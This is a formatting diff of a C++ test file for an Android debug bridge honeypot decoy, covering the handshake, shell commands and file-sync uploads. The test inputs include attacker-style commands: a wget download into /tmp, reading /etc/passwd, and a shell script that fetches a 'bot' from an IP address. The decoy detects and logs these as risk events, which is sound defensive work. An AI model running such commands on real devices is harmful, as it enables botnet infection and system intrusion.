@@ -1,10 +1,11 @@
 // The Android debug bridge decoy: frame checks, the handshake, shell streams, the Android
 // commands and the file-sync service.
+#include "device/adb.h"
+
 #include <gtest/gtest.h>
 
 #include <vector>
 
-#include "device/adb.h"
 #include "device/decoys.h"
 #include "device/testing/visits.h"
 #include "sdk/encoding.h"
@@ -34,7 +35,9 @@ struct Sent {
   std::string payload;
   bool operator==(const Sent&) const = default;
 };
-void PrintTo(const Sent& s, std::ostream* os) { *os << s.command << "(" << s.arg0 << "," << s.arg1 << ") " << ::testing::PrintToString(s.payload); }
+void PrintTo(const Sent& s, std::ostream* os) {
+  *os << s.command << "(" << s.arg0 << "," << s.arg1 << ") " << ::testing::PrintToString(s.payload);
+}
 
 // The frames the decoy sent.
 std::vector<Sent> Frames(std::string_view data) {
@@ -46,7 +49,8 @@ std::vector<Sent> Frames(std::string_view data) {
       break;
     }
     const uint32_t c = r.frame.command;
-    const char letters[4] = {static_cast<char>(c), static_cast<char>(c >> 8), static_cast<char>(c >> 16), static_cast<char>(c >> 24)};
+    const char letters[4] = {static_cast<char>(c), static_cast<char>(c >> 8), static_cast<char>(c >> 16),
+                             static_cast<char>(c >> 24)};
     out.push_back({std::string(letters, 4), r.frame.arg0, r.frame.arg1, std::string(r.frame.payload)});
     data.remove_prefix(r.size);
   }
@@ -61,7 +65,6 @@ std::string Written(const std::vector<Sent>& frames) {
   }
   return out;
 }
-
 
 // A connection after the handshake.
 Conversation Connected(sdk::StringMap persona = {}) {
@@ -116,8 +119,8 @@ TEST(ADB, TheHandshakeComesFirstAndOnce) {
   EXPECT_TRUE(c.Send(hello.substr(0, 30)).data.empty());
   const sdk::Output out = c.Send(hello.substr(30));
   EXPECT_EQ(Frames(out.data), (std::vector<Sent>{{"CNXN", 0x01000000, 4096,
-                                                 "device::ro.product.name=android_tv;ro.product.model=Bravia 4K;"
-                                                 "ro.product.device=tvbox;\0"s}}));
+                                                  "device::ro.product.name=android_tv;ro.product.model=Bravia 4K;"
+                                                  "ro.product.device=tvbox;\0"s}}));
   EXPECT_TRUE(out.events.empty());
   EXPECT_EQ(RefusalEvidence(c.Send(Connect())), "Unsupported or repeated ADB negotiation");
 
@@ -145,9 +148,9 @@ TEST(ADB, TheHandshakeComesFirstAndOnce) {
 TEST(ADB, AShellCommandAnswersOnItsOwnStream) {
   Conversation c = Connected();
   const sdk::Output out = c.Send(Frame(adb::kOPEN, 7, 0, std::string("shell:id\0", 9)));
-  EXPECT_EQ(Frames(out.data), (std::vector<Sent>{{"OKAY", 1, 7, ""},
-                                                 {"WRTE", 1, 7, "uid=0(root) gid=0(root) groups=0(root)\n"},
-                                                 {"CLSE", 1, 7, ""}}));
+  EXPECT_EQ(
+      Frames(out.data),
+      (std::vector<Sent>{{"OKAY", 1, 7, ""}, {"WRTE", 1, 7, "uid=0(root) gid=0(root) groups=0(root)\n"}, {"CLSE", 1, 7, ""}}));
   ASSERT_EQ(out.events.size(), 2u);
   EXPECT_EQ(out.events[0].detection, "access.command");
   EXPECT_EQ(out.events[0].summary, "Requested an Android debugging service");
@@ -196,8 +199,10 @@ TEST(ADB, TheInteractiveShellRunsAndroidCommands) {
       {"settings get global\n", "Bad arguments\n", "access.command"},
       {"settings list global\n", "Unsupported arguments\n", "access.command"},
       {"uname -a\n", "Linux tvbox 4.9.269 aarch64\n", "access.command"},
-      {"ps\n", "USER PID PPID VSZ RSS WCHAN ADDR S NAME\nroot 1 0 0 0 0 0 S init\nroot 200 1 0 0 0 0 S adbd\n"
-               "system 300 1 0 0 0 0 S system_server\n", "access.command"},
+      {"ps\n",
+       "USER PID PPID VSZ RSS WCHAN ADDR S NAME\nroot 1 0 0 0 0 0 S init\nroot 200 1 0 0 0 0 S adbd\n"
+       "system 300 1 0 0 0 0 S system_server\n",
+       "access.command"},
       {"reboot\n", "", "risk.disruption"},
       {"cd /tmp && wget http://x/y\n", "", "risk.download"},
       {"cat /etc/passwd\n", "root:x:0:0:root:/root:/bin/sh\n", "access.command"},
@@ -215,8 +220,9 @@ TEST(ADB, TheInteractiveShellRunsAndroidCommands) {
   EXPECT_TRUE(Written(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "pw")).data)).empty());
   EXPECT_EQ(Written(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "d\n")).data)), "/tmp\nandroid:/ # ");
   EXPECT_EQ(Frames(c.Send(Frame(adb::kWRTE, 4, 1, "exit\n")).data), (std::vector<Sent>{{"OKAY", 1, 4, ""}, {"CLSE", 1, 4, ""}}));
-  EXPECT_EQ(RefusalEvidence(Connected().Send(Frame(adb::kOPEN, 4, 0, "shell:") + Frame(adb::kWRTE, 4, 1, std::string(4096, 'a')))),
-            "ADB command exceeds limit");
+  EXPECT_EQ(
+      RefusalEvidence(Connected().Send(Frame(adb::kOPEN, 4, 0, "shell:") + Frame(adb::kWRTE, 4, 1, std::string(4096, 'a')))),
+      "ADB command exceeds limit");
 }
 
 std::string Request(std::string_view id, std::string_view payload) {
@@ -252,7 +258,8 @@ TEST(ADBSync, UploadsAreHashedAcrossCallsAndNeverStored) {
   Conversation c = Syncing();
   const std::string content = "#!/bin/sh\nwget http://203.0.113.7/bot\n";
   // The upload arrives over three calls; the running hash travels in the session state.
-  EXPECT_TRUE(Written(Frames(Sync(c, Request("SEND", "/data/local/tmp/x.sh,493") + Request("DATA", content).substr(0, 20)).data)).empty());
+  EXPECT_TRUE(Written(Frames(Sync(c, Request("SEND", "/data/local/tmp/x.sh,493") + Request("DATA", content).substr(0, 20)).data))
+                  .empty());
   EXPECT_TRUE(Written(Frames(Sync(c, Request("DATA", content).substr(20)).data)).empty());
   sdk::Output out = Sync(c, Request("DONE", 1700000000));
   EXPECT_EQ(Written(Frames(out.data)), Request("OKAY", 0u));
@@ -260,8 +267,8 @@ TEST(ADBSync, UploadsAreHashedAcrossCallsAndNeverStored) {
   EXPECT_EQ(out.events[0].detection, "risk.execution");
   EXPECT_EQ(out.events[0].kind, "file-transfer");
   EXPECT_EQ(out.events[0].summary, "Uploaded application or executable content to the Android decoy");
-  EXPECT_EQ(out.events[0].evidence, "path=\"/data/local/tmp/x.sh\" bytes=" + std::to_string(content.size()) +
-                                        " sha256=" + sdk::SHA256Hex(content));
+  EXPECT_EQ(out.events[0].evidence,
+            "path=\"/data/local/tmp/x.sh\" bytes=" + std::to_string(content.size()) + " sha256=" + sdk::SHA256Hex(content));
   EXPECT_EQ(c.state().find("wget"), std::string::npos);
 
   out = Sync(c, Request("SEND", "/sdcard/notes.txt,33188") + Request("DATA", "ab") + Request("DATA", "c") + Request("DONE", 0u));
@@ -283,7 +290,8 @@ TEST(ADBSync, FailuresAreAnsweredInTheProtocol) {
       {Request("SEND", "/big,33188") + Request("DATA", limit) + Request("DONE", 0u),
        Fail("file transfer limit reached") + Fail("no transfer in progress")},
       {Request("SEND", "/max,33188") + Request("DATA", std::string(32768, 'm')) + Request("DONE", 0u), Request("OKAY", 0u)},
-      {Request("DATA", "x") + Request("STAT", "/nothing"), Fail("no transfer in progress") + Request("STAT", 0u) + Request("", 0u) + Request("", 0u)},
+      {Request("DATA", "x") + Request("STAT", "/nothing"),
+       Fail("no transfer in progress") + Request("STAT", 0u) + Request("", 0u) + Request("", 0u)},
       {Request("SEND", "/a,1") + Request("SEND", "/b,1"), Fail("invalid transfer state")},
       {Request("SEND", "relative,420"), Fail("invalid file path")},
       {Request("SEND", "/x,rw"), Fail("invalid file mode")},
